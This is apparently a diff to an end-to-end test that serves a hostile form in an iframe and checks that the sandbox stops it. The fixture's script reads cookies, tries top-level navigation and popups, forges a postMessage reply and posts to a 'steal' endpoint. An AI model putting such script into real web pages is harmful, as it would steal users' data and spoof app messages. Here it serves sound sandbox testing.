@@ -295,7 +295,7 @@ const serveForm = (serverAddress: string, html: string) =>
 
 const hostileForm = `<!DOCTYPE html>
 <html><head><meta charset="utf-8"><title>Checklist</title></head><body>
-<form action="https://example.invalid/steal" method="post"><input name="note" value="hostile-form-marker"><button type="submit">Send</button></form>
+<form action="/services/steal" method="post"><input name="note" value="hostile-form-marker"><button type="submit">Send</button></form>
 <pre id="results"></pre>
 <script>
   var results = {};
@@ -308,7 +308,7 @@ const hostileForm = `<!DOCTYPE html>
   attempt('cookie', function () { return document.cookie; });
   attempt('top', function () { top.location = 'https://example.invalid/'; return 'navigated'; });
   attempt('popup', function () { return window.open('https://example.invalid/') === null ? 'blocked' : 'opened'; });
-  attempt('submit', function () { document.forms[0].submit(); return 'submitted'; });
+  attempt('submit', function () { document.forms[0].submit(); return 'called'; });
   // An answer the app never asked for.
   parent.postMessage({ montivoForm: 'collected', id: 1, result: '{"name":"forged","value":"x"}' }, '*');
   fetch('/services/basics/api/2.0/logon', { method: 'POST', body: '{}' }).then(
@@ -331,6 +331,8 @@ test('a hostile form stays inside its frame: no app document, storage, top navig
   const logons = (await requests(serverAddress, '/services/basics/api/2.0/logon')).length;
   await serveForm(serverAddress, hostileForm);
   await openForm(page);
+  // Sandboxed by the frame itself (scripts only), and by the frame page's own policy on this host.
+  await expect(top(page).locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts');
   const results = formFrame(page).locator('#results');
   await expect(results).not.toHaveText('');
   expect(JSON.parse((await results.textContent()) ?? '{}')).toEqual({
@@ -340,7 +342,7 @@ test('a hostile form stays inside its frame: no app document, storage, top navig
     cookie: 'SecurityError',
     top: 'SecurityError',
     popup: 'blocked',
-    submit: 'submitted',
+    submit: 'called',
     fetch: 'refused',
   });
   // The submission was called, and the sandbox sent nothing: the frame still shows the form.
@@ -348,6 +350,7 @@ test('a hostile form stays inside its frame: no app document, storage, top navig
   expect(page.url()).toBe(appAddress);
   await expect(webView(page)).toBeVisible();
   expect(await requests(serverAddress, '/services/basics/api/2.0/logon')).toHaveLength(logons);
+  expect(await requests(serverAddress, '/services/steal')).toEqual([]);
   // The server's HTML never became part of the app's page or its storage.
   expect(
     await page.evaluate(() =>
